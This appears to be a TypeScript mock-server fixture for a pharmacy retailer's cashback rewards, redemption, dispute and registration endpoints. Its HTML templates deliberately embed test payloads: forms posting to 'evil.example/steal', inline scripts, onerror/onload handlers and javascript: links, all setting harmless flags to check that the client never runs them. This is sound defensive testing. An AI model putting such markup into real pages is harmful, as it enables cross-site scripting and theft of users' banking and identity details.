// Company rewards: the retailer's programmes, the rewards of each list, redemption and the
// registration template that a refused redemption leads to.
import { defineActions, answer } from '../types';

/**
 * The order matters: the first company is the fallback when rewards are asked for without a known
 * id, and the second is the one whose MaxCashback is null in the deals summary.
 */
export const COMPANIES = [
  { CompanyId: 7, CompanyName: 'Brenholt Pharma' },
  { CompanyId: 8, CompanyName: 'Zenlife Naturals' },
  { CompanyId: 9, CompanyName: 'Corvel Labs' },
];

/** Company 8 has no rewards; 9 redeems only after registration (answers "404"). */
const NO_REWARDS = 8;
/**
 * Checked in two actions that belong together: redemption refuses this company with code 404, and
 * the template action gives only this company a form.
 */
const UNREGISTERED = 9;

/**
 * Builds a reward row from common defaults. Overrides come last and win even when undefined, so
 * OrderId: undefined takes the default away, and JSON then omits the key.
 */
const reward = (over: Record<string, unknown>) => ({
  ProductName: 'Azicor 500 Tab', RewardAmountEarned: 12.5, SchemeLogo: '/images/partners/partner-1.svg', IsShowOrderNumber: true, OrderNumber: 'ORD-2456',
  RetailerId: 9001, ProductId: 31, SchemeId: 41, OrderId: 2456, OrderDetailId: 51, ...over,
});

/**
 * The rows are the same for each company; only the popup flag depends on the id, being true for
 * company 7 alone.
 */
export function rewardsOf(companyId: number): Record<string, unknown> {
  // The rows vary on purpose for a reader of the lists: a null name and logo, a row without an
  // order id, a MinQty of 0, and amounts both as numbers and as text such as '980.00'.
  return {
    IsShowQtyReceivedPopup: companyId === 7,
    TotalUnLockedRewardsAmount: '1500.50',
    TotalLockedRewardsAmount: '240.00',
    TotalHistoryRewardsAmount: '980.00',
    UnLockedClaimedRewardDetails: [
      reward({ RewardAmountEarned: 1200.5, ApprovedQuantity: 10 }),
      reward({ ProductName: 'Pantovel 40', RewardAmountEarned: 300, ApprovedQuantity: 4, ProductId: 32, SchemeId: 42, OrderDetailId: 52, IsShowOrderNumber: false }),
      reward({ ProductName: null, RewardAmountEarned: 45, ProductId: 33, SchemeId: 43, OrderDetailId: 53, OrderId: undefined, SchemeLogo: null }),
    ],
    LockedClaimedRewardDetails: [
      reward({ LockedQuantity: 2, MinQty: 5, OrderDate: '2024-03-01T10:00:00', IsShowRaiseDisputeButton: true }),
      reward({ ProductName: 'Dolokem 650', LockedQuantity: 6, MinQty: 0, RewardAmountEarned: 230 }),
    ],
    HistoryClaimedRewardDetails: [
      reward({ RedeemedQuantity: 8, RewardAmountEarned: '980.00', RedeemDate: '01-03-24', TransactionId: 'TXN-77', SchemeCode: 'SC-41' }),
    ],
  };
}

function safeJson(text: string): unknown {
  // Invalid text gives null instead of an exception. The valid text null gives the same result, so
  // callers have to test for the shape they need, as the registration does with Array.isArray.
  try { return JSON.parse(text); } catch { return null; }
}

/** The company's form: the contract's ids and classes, and bits that must never act (script, handlers, a form, data-action). */
export function registrationTemplate(companyId: number): Record<string, unknown> {
  // The script, the handlers and the javascript: link all set window.kvTemplateRan, so that one
  // flag tells whether any of them ran in the page. The ids and tagName values are what the page
  // finds its fields by, and companyId is written into a hidden span. The PAN blocks start visible
  // and the GST blocks hidden.
  return {
    CompanyId: companyId, CompanyName: 'Corvel Labs', TemplateMobile: '',
    TemplateHTML: `<form action="https://evil.example/steal"><div class="reg">
      <img class="reg-logo" src="/images/partners/partner-3.svg" onload="window.kvTemplateRan = true" onerror="window.kvTemplateRan = true" alt="Corvel Labs">
      <h4 class="reg-title">Corvel Labs cashback programme</h4>
      <p class="reg-intro">Register once with your shop's details. The cashback you earn on Corvel Labs products is paid to the bank account you give here.</p>
      <span id="lblConsentText" hidden>I agree to the cashback terms$$ok$$I allow Corvel Labs to contact me</span>
      <span id="lblRegistrationCompanyId" hidden>${companyId}</span><span id="lblRegistrationRetailerId" hidden>1</span><span id="lblPaymentMode" hidden>UPI</span>
      <div class="reg-field"><label for="txtEmail">E-mail</label><input id="txtEmail" class="inputRequired tagList" tagName="emailid" type="text"></div>
      <div class="reg-field"><label for="txtMobile">Mobile</label><input id="txtMobile" class="inputRequired tagList" tagName="mobilenumber" type="text"></div>
      <div class="reg-field"><label for="txtAcc">Account</label><input id="txtAcc" class="inputRequired tagList" tagName="bankaccountnumber" type="text"></div>
      <div class="reg-field"><label for="txtIfsc">IFSC</label><input id="txtIfsc" class="inputRequired tagList" tagName="ifsccode" type="text"></div>
      <div class="reg-field reg-choice"><span class="reg-label">ID proof</span><label><input type="radio" name="idProof" class="selectPAN" value="PAN"> PAN</label> <label><input type="radio" name="idProof" class="selectGST" value="GST"> GST</label></div>
      <div id="divPanNumber" class="reg-field"><label for="txtPAN">PAN number</label><input id="txtPAN" class="inputRequired tagList" tagName="panno" type="text"></div>
      <div id="divPanCopy" class="reg-copy"><table><tr><td><label class="lblTemplate">PAN copy</label><input id="PANCopy" type="button" value="Choose"></td></tr></table><img id="PANImg" alt=""><span id="RemovePanImag">Remove</span></div>
      <div id="divGSTNo" class="reg-field" hidden><label for="txtGST">GST number</label><input id="txtGST" class="inputRequired tagList" tagName="gstno" type="text"></div>
      <div id="divGSTCopy" class="reg-copy" hidden><table><tr><td><label class="lblTemplate">GST copy</label><input id="GSTCopy" type="button" value="Choose"></td></tr></table><img id="GSTImg" alt=""><span id="RemoveGSTImag">Remove</span></div>
      <div id="dlLicense_div" class="reg-copy"><table><tr id="trDL1"><td><span class="reg-label">Drug licence copy</span><input id="fileToUpload" type="button" value="Choose"></td></tr></table><img id="DLImg" alt=""><span id="RemoveDLImag">Remove</span></div>
      <div id="divContext"></div>
      <a href="javascript:window.kvTemplateRan=true" data-action="logout">Terms</a>
      <script>window.kvTemplateRan = true</script>
      <button type="button" id="btnSubmit_page_cashback_offers" onclick="window.kvTemplateRan = true">Register</button>
    </div></form>`,
    DLNo: '', PanNumber: '', GSTINNumber: '', ImagePath: '', GSTImagePath: '', PANImagePath: '',
  };
}

/** The dispute form: the contract's fields and controls, and bits that must never act. */
export const DISPUTE_TEMPLATE = `<form action="https://evil.example/steal"><div class="dispute">
  <div class="form-group"><label for="txtInvoiceDate">Invoice Date</label><input id="txtInvoiceDate" class="form-control" type="date" onchange="checkDateSelected()"></div>
  <div class="form-group"><label for="txtInvoiceNumber">Invoice Number</label><input id="txtInvoiceNumber" class="form-control" type="text"></div>
  <div class="form-group"><label for="txtActualReceivedQty">Received Quantity</label><input id="txtActualReceivedQty" class="form-control" type="number"></div>
  <div class="form-group"><label>Invoice Copy</label>
    <img id="uploadInvoiceImage" src="/images/dispute/upload-invoice.svg" onclick="uploadInvoiceImage()" alt="Invoice" width="96" height="96">
    <div class="form-buttons"><button type="button" id="uploadImageCamera" class="btn btn-default" onclick="uploadInvoiceImage()">Photo</button>
    <button type="button" id="uploadInvoice" class="btn btn-default" onclick="uploadInvoice()">PDF</button></div></div>
  <script>window.kvDisputeRan = true</script>
  <div class="form-buttons"><button type="button" id="btnRaiseDispute" class="btn btn-primary" data-action="logout">Submit</button>
  <button type="button" id="btnCancel" class="btn btn-default">Cancel</button></div>
</div></form>`;

/** The uploaded file's part: its name and type, when the body is a multipart post with a "file" part. */
function filePart(method: string, headers: Record<string, string | undefined>, rawBody: string): { fileName: string; mimeType: string } | null {
  // Anything but a POST with a multipart content type gives null, as does a missing header. The
  // callers treat null as an invalid upload.
  if (method !== 'POST' || !/^multipart\/form-data; boundary=/.test(headers['content-type'] ?? '')) return null;
  // Reads the raw text without a full multipart parser: filename must follow name="file" directly
  // and Content-Type must be the very next line. A part with its headers in another order is not
  // found.
  const m = /name="file"; filename="([^"]*)"\r?\nContent-Type: ([^\r\n]*)/.exec(rawBody);
  // Only the name and type as declared by the sender are returned; the content of the file is not
  // examined.
  return m ? { fileName: m[1], mimeType: m[2] } : null;
}

/**
 * Compared as text because the query delivers strings while the record may hold numbers. Without a
 * user or a retailer list the answer is false.
 */
const ownRetailer = (user: any, id: unknown) => (user?.DisplayRetailers ?? []).some((r: any) => String(r?.RetailerId) === String(id));

export default defineActions({
  main: {
    GetRewardRetailerCompaniesByUserId: () => ({ StatusCode: '200', IList: COMPANIES }),
    GetClaimedRewardDetails: ({ query }) => {
      // A missing CompanyId becomes 0, which matches no company and so leads to the fallback at
      // the end.
      const id = Number(query.get('CompanyId'));
      // Only the presence of both dates is checked; they do not narrow the rewards returned.
      if (!query.get('fromdate') || !query.get('todate')) return answer({ status: 400, body: 'Dates required' });
      // This is a real HTTP 404, unlike the redemption below, which answers normally and puts its
      // '404' in StatusCode.
      if (id === NO_REWARDS) return answer({ status: 404, body: 'Record Not Found' });
      // My Rewards opened from the menu names no company (or one the retailer has not): the
      // rewards of the first company.
      return rewardsOf(COMPANIES.some((c) => c.CompanyId === id) ? id : COMPANIES[0].CompanyId);
    },
    SaveRedeemClaimedRewardsNew: ({ query, state }) => {
      const id = Number(query.get('CompanyId'));
      // Three comma-separated lists that run in parallel: the values at one position describe one
      // reward.
      const lists = ['SchemeIds', 'ProductIds', 'OrderDetailId'].map((k) => (query.get(k) ?? '').split(','));
      // Each entry must be digits and all lists equally long. Lists of 41,42 and 31,32 with a
      // single 51 have lengths 2, 2 and 1, so the set holds two sizes and the request is refused.
      // A missing parameter becomes one empty entry and fails the digit test.
      if (lists.some((l) => l.some((v) => !/^\d+$/.test(v))) || new Set(lists.map((l) => l.length)).size !== 1) {
        return { StatusCode: '500', StatusName: 'Invalid request' };
      }
      // Comes before the bag is written, so a redemption refused for lack of registration leaves
      // no record.
      if (id === UNREGISTERED) return { StatusCode: '404', StatusName: 'Please register for the cashback programme' };
      // Keeps the whole query as text, so the exact parameters of each accepted redemption can be
      // looked up afterwards.
      state.bag<string[]>('redeemed', () => []).push(query.toString());
      return { StatusCode: '200', StatusName: 'Record Saved Successfully' };
    },
    // The query may come inside the action's name (the deals path) or as a query (redemption).
    GetRegistrationTemplateByCompanyId: ({ query }) => {
      const id = Number(query.get('CompanyId'));
      // StatusCode is a number here and text in the other actions. Companies that need no
      // registration get an object with CompanyId 0 in place of a form, so a caller has to look at
      // the id and not only at the status.
      return { StatusCode: 200, IList: id === UNREGISTERED ? registrationTemplate(id) : { CompanyId: 0, CompanyName: '' } };
    },
    // The cashback follows the position in COMPANIES: 500 for the first, null for the second and
    // 1500 for the third.
    HotDealsSummary: () => ({ StatusCode: '200', IList: COMPANIES.map((c, i) => ({ CompanyId: c.CompanyId, CompanyName: c.CompanyName, MaxCashback: i === 1 ? null : 500 * (i + 1) })) }),
    GetHotDealList: ({ query }) => {
      // The parameter is spelled companyId here but CompanyId in the reward actions; query names
      // are case-sensitive, so the two cannot be swapped.
      const id = Number(query.get('companyId'));
      if (id === NO_REWARDS) return answer({ status: 404, body: 'Record Not Found' });
      const company = COMPANIES.find((c) => c.CompanyId === id);
      // An unknown company gets an empty list, whereas the company without rewards gets an HTTP
      // 404 above.
      if (!company) return [];
      // The two rows differ where a reader has to cope: a percentage against a flat amount, a set
      // maximum against null, and a logo address against none.
      return [
        { ProductId: 31, SchemeId: 41, ProductName: 'Azicor 500 Tab', CompanyName: company.CompanyName, MaxCashback: 120, SchemeLogo: 'https://cdn.example.com/azicor.png', CashbackType: 'Percentage', CashbackValue: 5 },
        { ProductId: 32, SchemeId: 42, ProductName: 'Pantovel 40', CompanyName: company.CompanyName, MaxCashback: null, SchemeLogo: null, CashbackType: 'flat', CashbackValue: 20 },
      ];
    },
    GetRewardSchemeOrderDetailes: ({ query }) => {
      const product = Number(query.get('ProductId'));
      // Only the two products of the deals list have details. A missing ProductId becomes 0 and
      // also gives null.
      if (product !== 31 && product !== 32) return null;
      // The terms contain markup with an onerror handler and a javascript: link; window.kvTermsRan
      // becomes true if that handler runs in the page.
      return {
        ProductName: product === 31 ? 'Azicor 500 Tab' : 'Pantovel 40', SchemeLogo: null, message: 'Order 10 strips and earn 5% cashback.',
        TermsandCondition: '<p>Valid on <b>paid</b> invoices only.</p><img src=x onerror="window.kvTermsRan=true"><a href="javascript:alert(1)">more</a>',
        StartDate: '01-07-2024', EndDate: '31-07-2024', CompanyId: 0,
      };
    },
    // The copies of a registration: PAN, GST and DL to one action, the licence or bill to another.
    Savegstpancopy: ({ query, headers, rawBody, method, user, state }) => {
      const part = filePart(method, headers, rawBody);
      const type = query.get('type') ?? '';
      // The upload needs a readable file part, one of the three types and a RetailerId that
      // belongs to the signed-in user; failing any of them gives the same answer and stores
      // nothing.
      if (!part || !['PAN', 'GST', 'DL'].includes(type) || !ownRetailer(user, query.get('RetailerId'))) return answer({ status: 400, body: 'Invalid upload' });
      // The authorization header is stored with the copy, so it can be seen afterwards which
      // credentials the upload carried.
      state.bag<unknown[]>('copyUploads', () => []).push({ type, RetailerId: query.get('RetailerId'), ...part, authorization: headers['authorizationdetails'] });
      return 'Success';
    },
    RetailerUploadDrugLicenseFromCashback: ({ query, headers, rawBody, method, state }) => {
      const part = filePart(method, headers, rawBody);
      if (!part || query.get('type') !== 'DL') return answer({ status: 400, body: 'Invalid upload' });
      // Goes into the same bag as the registration copies. The type LICENSE keeps it apart from a
      // DL copy sent through the other action.
      state.bag<unknown[]>('copyUploads', () => []).push({ type: 'LICENSE', ...part, authorization: headers['authorizationdetails'] });
      return 'Success';
    },
    GetRetailerRaiseDisputeTemplate: () => ({ StatusCode: '200', IList: DISPUTE_TEMPLATE }),
    GetRaisedDisputeDetails: ({ query, state }) => {
      const keys = [...query.keys()];
      const wanted = ['OrderNo', 'InvoiceNo', 'InvoiceDate', 'ActualReceivedQnty', 'OrderId', 'orderDetailId'];
      // The joined names must equal the wanted list exactly, so a missing, extra, repeated or
      // reordered parameter is refused. The negated comparison also catches a quantity that is not
      // a number, since NaN > 0 is false. The date is checked for its shape only.
      if (keys.join() !== wanted.join() || !(Number(query.get('ActualReceivedQnty')) > 0) || !/^\d{4}-\d{2}-\d{2}$/.test(query.get('InvoiceDate') ?? '')) {
        return { StatusCode: '500', IList: null };
      }
      const disputes = state.bag<Record<string, string>[]>('disputes', () => []);
      // The first dispute gets 701, the next 702. The id comes from the length of the list, so it
      // stays unique only as long as entries are never removed.
      const id = String(700 + disputes.length + 1);
      // The query is spread after id, but its names were checked above, so it cannot overwrite the
      // id.
      disputes.push({ id, ...Object.fromEntries(query) });
      return { StatusCode: '200', IList: id };
    },
    RetailerUploadRaisedDisputeImageFromCashback: ({ query, headers, rawBody, method, state }) => {
      const part = filePart(method, headers, rawBody);
      const id = query.get('raisedDisputedDetailId');
      // The dispute has to be recorded first: the id returned in its IList is what must come back
      // here, and a copy for an unknown id is refused.
      const known = state.bag<Record<string, string>[]>('disputes', () => []).some((d) => d.id === id);
      if (!part || !known) return answer({ status: 400, body: 'Invalid upload' });
      state.bag<unknown[]>('disputeCopies', () => []).push({ id, ...part });
      return 'Success';
    },
    SaveRewardBeneficiaries: ({ body, state }) => {
      // The tags arrive as JSON text inside the body. A missing value, another type or broken JSON
      // all end as null and are refused by the array check below; an empty array passes.
      const tags = typeof body?.RegistrationTagDetails === 'string' ? safeJson(body.RegistrationTagDetails) : null;
      if (!body || !Array.isArray(tags) || !String(body.RetailerId ?? '')) return answer({ status: 400, body: 'Invalid registration' });
      // The parsed tags replace the text of the same name because they come after the spread body.
      state.bag<unknown[]>('registrations', () => []).push({ ...body, RegistrationTagDetails: tags });
      return { StatusCode: '200', IList: 'Registration done successfully' };
    },
  },
});
